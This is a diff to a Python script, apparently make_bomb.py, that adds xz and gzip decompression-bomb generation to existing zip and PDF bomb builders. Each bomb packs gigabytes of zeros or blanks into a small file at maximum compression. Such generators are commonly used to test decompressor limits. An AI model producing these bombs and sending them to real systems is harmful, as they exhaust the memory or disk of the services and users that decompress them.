@@ -9,7 +9,13 @@
       a PDF document of a few kilobytes whose PAGES pages (default 50) all
       show one content stream of GIGABYTES (default 1) gigabytes of blanks,
       deflated twice (/Filter [/FlateDecode /FlateDecode]).
+  make_bomb.py --xz OUTPUT.xz [GIGABYTES]
+  make_bomb.py --gzip OUTPUT.gz [GIGABYTES]
+      GIGABYTES (default 10) gigabytes of zeros, compressed at the largest
+      preset (xz -9e: a 64 MiB dictionary; gzip -9).
 """
+import gzip
+import lzma
 import sys
 import zipfile
 import zlib
@@ -58,7 +64,20 @@ def pdf_bomb(path, pages, gigabytes):
         f.write(pdf_document(objects))
 
 
-if sys.argv[1] == "--pdf":
+def stream_bomb(path, gigabytes, kind):
+    block = bytes(1 << 24)
+    if kind == "--xz":
+        out = lzma.open(path, "wb", preset=9 | lzma.PRESET_EXTREME)
+    else:
+        out = gzip.open(path, "wb", compresslevel=9)
+    with out:
+        for _ in range(gigabytes * (1 << 30) // len(block)):
+            out.write(block)
+
+
+if sys.argv[1] in ("--xz", "--gzip"):
+    stream_bomb(sys.argv[2], int(sys.argv[3]) if len(sys.argv) > 3 else 10, sys.argv[1])
+elif sys.argv[1] == "--pdf":
     pdf_bomb(sys.argv[2], int(sys.argv[3]) if len(sys.argv) > 3 else 50, int(sys.argv[4]) if len(sys.argv) > 4 else 1)
 else:
     zip_bomb(sys.argv[1], int(sys.argv[2]) if len(sys.argv) > 2 else 10)
